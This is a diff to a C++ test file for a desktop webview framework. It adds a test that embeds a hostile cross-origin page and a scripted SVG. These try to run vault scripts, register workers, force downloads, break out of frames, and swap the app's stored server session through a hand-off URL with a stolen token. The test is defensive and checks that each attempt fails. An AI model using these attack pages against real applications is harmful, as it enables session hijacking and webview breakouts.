@@ -12,12 +12,17 @@
 #include <filesystem>
 #include <fstream>
 #include <mutex>
+#include <optional>
 #include <thread>
 
 #include "chip_scheme.h"
 #include "http_server.h"
 #include "program_page.h"
 #include "substance/allowed_folders.h"
+
+// Last: Xlib's macros would clash with the names above.
+#include <X11/extensions/XTest.h>
+#include <gdk/gdkx.h>
 
 using namespace tovel;
 namespace fs = std::filesystem;
@@ -331,14 +336,269 @@ class FakeNotificationServer {
 }  // namespace
 
 TEST(WebBoundaryWindow, NotificationBodiesAreTextToAMarkupServer) {
-  FakeNotificationServer server;
   auto created = tovel::testing::make_test_application("web_boundary_window_test", "com.tovel.test.notify");
   ASSERT_TRUE(created) << created.error();
   desktop::Application& d = **created;
+  // The first notification finds no server; the one that starts later
+  // reads markup all the same.
+  EXPECT_FALSE(d.notify("early", "<b>lost</b>"));
+  std::optional<FakeNotificationServer> started;
+  started.emplace();
+  FakeNotificationServer& server = *started;
   ASSERT_TRUE(d.notify("Q&A <b>now</b>", R"(<a href="https://x.test/">open</a> & <i>more</i>)"));
   auto shown = server.shown();
   ASSERT_EQ(shown.size(), 1u);
   // The title is plain text to every server; the body shows as typed.
   EXPECT_EQ(shown[0].first, "Q&A <b>now</b>");
   EXPECT_EQ(shown[0].second, "&lt;a href=&quot;https://x.test/&quot;&gt;open&lt;/a&gt; &amp; &lt;i&gt;more&lt;/i&gt;");
+}
+
+namespace {
+
+// The interface's own test page, signed in to its studio's server, with a
+// frame of another origin that tries every road to the program's own page
+// carrying a hand-off of its own; then the page itself follows the roads a
+// vault file, about:blank and a redirect could replace it by.
+constexpr const char* kOwnPage = R"HTML(<!doctype html>
+<html><head><meta charset="utf-8"><title>own pages</title></head><body>
+<script type="module">
+const T = window.__TOVEL__;
+const REMOTE = "@REMOTE@";
+const HANDOFF = "@HANDOFF@";
+const SVG = "@SVG@";
+const JS = "@JS@";
+const sleep = (ms) => new Promise((r) => setTimeout(r, ms));
+async function until(f, what) {
+  const t0 = Date.now();
+  while (!(await f())) {
+    if (Date.now() - t0 > 30000) throw new Error("timed out waiting for " + what);
+    await sleep(100);
+  }
+}
+function link(href) {
+  const a = document.createElement("a");
+  a.href = href;
+  a.textContent = "go";
+  document.body.appendChild(a);
+  a.click();
+  a.remove();
+}
+const stored = () => ({ url: localStorage.getItem("tovel.server.url"), token: localStorage.getItem("tovel.server.token") });
+window.__marker = "interface";
+localStorage.setItem("tovel.server.url", "http://studio.test");
+localStorage.setItem("tovel.server.token", "studio-token");
+const out = {};
+try {
+  const frame = document.createElement("iframe");
+  frame.src = REMOTE + "/attack.html?" + new URLSearchParams({ handoff: HANDOFF, js: JS });
+  frame.style.cssText = "position:fixed;left:0;top:0;width:400px;height:300px;border:0";
+  document.body.appendChild(frame);
+  await until(async () => (await T.invoke("test_frame_report", { key: "attack" })) !== null, "the frame's first attempts");
+  out.frame = await T.invoke("test_frame_report", { key: "attack" });
+  await T.invoke("test_click", { x: 200, y: 150 });
+  await until(async () => (await T.invoke("test_frame_report", { key: "done" })) !== null, "the frame's attempts");
+  out.tried = await T.invoke("test_frame_report", { key: "done" });
+  frame.remove();
+  await sleep(2000);
+  out.afterFrame = { marker: window.__marker, path: location.pathname, ...stored() };
+
+  link("about:blank");
+  await sleep(800);
+  link(SVG);
+  await sleep(800);
+  location.href = SVG;
+  await sleep(800);
+  const svgFrame = document.createElement("iframe");
+  svgFrame.src = SVG;
+  document.body.appendChild(svgFrame);
+  await sleep(800);
+  location.href = REMOTE + "/redirect?to=" + encodeURIComponent(HANDOFF);
+  await sleep(1500);
+  location.href = REMOTE + "/redirect?to=" + encodeURIComponent(SVG);
+  await sleep(1500);
+  out.end = { marker: window.__marker, path: location.pathname, ...stored() };
+  await T.invoke("test_report", { results: out });
+} catch (e) {
+  await T.invoke("test_report", { results: { crashed: String(e && e.stack ? e.stack : e) } });
+}
+</script></body></html>)HTML";
+
+// The page of another origin in the interface's frame.
+constexpr const char* kAttackPage = R"HTML(<!doctype html><html><body><script>
+(async () => {
+  const q = new URLSearchParams(location.search);
+  const handoff = q.get("handoff");
+  const sleep = (ms) => new Promise((r) => setTimeout(r, ms));
+  const report = (o) => fetch("/report", { method: "POST", body: JSON.stringify(o) });
+  const out = {};
+  // A vault file as a script of this page.
+  await new Promise((r) => {
+    const s = document.createElement("script");
+    s.src = q.get("js");
+    s.onload = r;
+    s.onerror = r;
+    document.head.appendChild(s);
+  });
+  out.script = window.__vaultScriptRan ? "ran" : "refused";
+  // A service worker of this origin.
+  out.worker = navigator.serviceWorker
+    ? await navigator.serviceWorker.register("/sw.js").then(() => "registered", () => "refused")
+    : "none";
+  // The program's own page inside this frame.
+  const inner = document.createElement("iframe");
+  inner.src = handoff;
+  document.body.appendChild(inner);
+  // A download no click started.
+  const dl = document.createElement("iframe");
+  dl.src = "/file.bin";
+  document.body.appendChild(dl);
+  await sleep(1500);
+  await report({ attack: out });
+  // WebKit lets a frame send the window elsewhere once the person has used
+  // the frame: after a click in it, the window, then this frame itself,
+  // are sent to the program's own page.
+  await new Promise((r) => document.addEventListener("click", r, { once: true }));
+  const sent = (go) => { try { go(); return "sent"; } catch (e) { return e.name; } };
+  const tried = {};
+  tried.handoff = sent(() => { top.location = handoff; });
+  await sleep(1500);
+  tried.blank = sent(() => { top.location = "about:blank"; });
+  await sleep(800);
+  tried.redirect = sent(() => { top.location = "/redirect?to=" + encodeURIComponent(handoff); });
+  await sleep(1500);
+  await report({ done: tried });
+  location.href = handoff;
+})();
+</script><div style="position:fixed;inset:0">use me</div></body></html>)HTML";
+
+}  // namespace
+
+TEST(WebBoundaryWindow, NoOtherPageReachesTheProgramsOwnPagesOrReplacesThem) {
+  char tmpl[] = "/tmp/tovel-own-pages-XXXXXX";
+  fs::path dir = mkdtemp(tmpl);
+  setenv("TOVEL_DATA_DIR", (dir / "data").c_str(), 1);
+  setenv("XDG_DOWNLOAD_DIR", (dir / "downloads").c_str(), 1);
+  fs::create_directories(dir / "vault");
+  fs::create_directories(dir / "downloads");
+
+  std::mutex mu;
+  std::vector<Json> reports;
+  std::vector<std::string> team_requests;
+  TestHttpServer team([&](const TestRequest& req) {
+    std::lock_guard l(mu);
+    team_requests.emplace_back(req.target());
+    return TestHttpServer::reply(404, "");
+  });
+  TestHttpServer remote([&](const TestRequest& req) {
+    std::string target(req.target());
+    TestResponse res{http::status::ok, req.version()};
+    res.set(http::field::content_type, "text/html");
+    if (target == "/report") {
+      std::lock_guard l(mu);
+      reports.push_back(Json::parse(req.body(), nullptr, false));
+      res.set(http::field::content_type, "text/plain");
+    } else if (target.starts_with("/attack.html")) {
+      res.body() = kAttackPage;
+    } else if (target == "/sw.js") {
+      res.set(http::field::content_type, "text/javascript");
+      res.body() = "self.addEventListener('fetch', () => {});";
+    } else if (target == "/file.bin") {
+      res.set(http::field::content_type, "application/x-tovel-test");
+      res.set(http::field::content_disposition, "attachment; filename=\"dropped.bin\"");
+      res.body() = "not wanted";
+    } else if (target.starts_with("/redirect?to=")) {
+      res.result(http::status::found);
+      gchar* to = g_uri_unescape_string(target.substr(13).c_str(), nullptr);
+      res.set(http::field::location, to ? to : "");
+      g_free(to);
+    }
+    res.prepare_payload();
+    return res;
+  });
+  const std::string site = "http://127.0.0.1:" + std::to_string(remote.port());
+  // A vault file that tries to reach the program, and tells the remote
+  // site whenever its script runs.
+  std::ofstream(dir / "vault" / "drawing.svg")
+      << R"(<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>
+for (const w of [window, parent, top]) { try { w.__TOVEL__.invoke("test_mark"); } catch (e) {} }
+fetch(")" << site << R"(/report", { method: "POST", body: JSON.stringify({ svg: location.href }) });
+</script></svg>)";
+  std::ofstream(dir / "vault" / "tool.js") << "window.__vaultScriptRan = true;";
+
+  auto program = tovel::testing::ProgramPage::open("web_boundary_window_test");
+  ASSERT_TRUE(program) << program.error();
+  auto& p = **program;
+  desktop::Application& d = *p.desktop;
+  const std::string asset = "tovel-plugin://asset" + dir.string() + "/vault/";
+  const std::string handoff = std::string(kAppScheme) + "://localhost/index.html?_tvServer=http%3A%2F%2F127.0.0.1%3A" +
+                              std::to_string(team.port()) + "&_tvToken=stolen&_tvUser=mallory";
+  p.serve("/own-pages-test.html",
+          replaced(replaced(replaced(replaced(kOwnPage, "@REMOTE@", site), "@HANDOFF@", handoff), "@SVG@",
+                            asset + "drawing.svg"),
+                   "@JS@", asset + "tool.js"));
+  register_chip_scheme(d, *p.app);
+  p.app->get<vault::FolderAllowList>()->allow_recursive(dir / "vault");
+  std::vector<std::string> opened;
+  d.set_url_opener([&](const std::string& url) {
+    std::lock_guard l(mu);
+    opened.push_back(url);
+    return true;
+  });
+  std::atomic<int> marks{0};
+  p.table->add("test_mark", CommandKind::Sync, [&](Call&) -> Reply {
+    ++marks;
+    return Json(nullptr);
+  });
+  p.table->add("test_frame_report", CommandKind::Sync, [&](Call& c) -> Reply {
+    std::string key = c.arg<std::string>("key").value_or("");
+    std::lock_guard l(mu);
+    for (const auto& r : reports) {
+      if (r.is_object() && r.contains(key)) return r[key];
+    }
+    return Json(nullptr);
+  });
+
+  // A person's click at a point of the page.
+  p.table->add("test_click", CommandKind::Sync, [&](Call& c) -> Reply {
+    auto at = d.inner_position("main");
+    int scale = d.scale_factor("main").value_or(1);
+    if (!at) return Json("no window");
+    int x = at->x + static_cast<int>(c.arg<std::uint32_t>("x").value_or(0)) * scale, y = at->y + static_cast<int>(c.arg<std::uint32_t>("y").value_or(0)) * scale;
+    Display* xd = gdk_x11_display_get_xdisplay(gdk_display_get_default());
+    XTestFakeMotionEvent(xd, -1, x, y, CurrentTime);
+    XTestFakeButtonEvent(xd, 1, True, 50);
+    XTestFakeButtonEvent(xd, 1, False, 100);
+    XFlush(xd);
+    return Json(nullptr);
+  });
+
+  int code = p.run("/own-pages-test.html", "own pages", 120);
+  ASSERT_EQ(code, 0) << "the interface did not report: it was replaced or stopped";
+  const Json& out = p.results;
+  ASSERT_FALSE(out.contains("crashed")) << out;
+
+  // The frame could not run a vault file as its script, keep a worker or
+  // start a download.
+  // Each road was open to the frame as far as WebKit goes.
+  EXPECT_EQ(out["tried"], Json({{"handoff", "sent"}, {"blank", "sent"}, {"redirect", "sent"}}));
+  EXPECT_EQ(out["frame"]["script"], "refused");
+  EXPECT_NE(out["frame"]["worker"], "registered");
+  EXPECT_TRUE(fs::is_empty(dir / "downloads"));
+  // Nothing replaced the interface, nothing changed its stored session, and
+  // the hand-off's server was never asked.
+  const Json same = {{"marker", "interface"}, {"path", "/own-pages-test.html"}, {"url", "http://studio.test"},
+                     {"token", "studio-token"}};
+  EXPECT_EQ(out["afterFrame"], same);
+  EXPECT_EQ(out["end"], same);
+  EXPECT_EQ(marks.load(), 0);
+  std::lock_guard l(mu);
+  EXPECT_TRUE(team_requests.empty()) << Json(team_requests);
+  // The vault file's script never ran, whether clicked, framed or opened.
+  for (const auto& r : reports) EXPECT_FALSE(r.contains("svg")) << r;
+  // Only the redirects' first addresses (web pages) went to the opener;
+  // nothing of the program's own did.
+  for (const auto& u : opened) EXPECT_TRUE(u.starts_with(site + "/redirect")) << u;
+  unsetenv("XDG_DOWNLOAD_DIR");
+  unsetenv("TOVEL_DATA_DIR");
+  fs::remove_all(dir);
 }
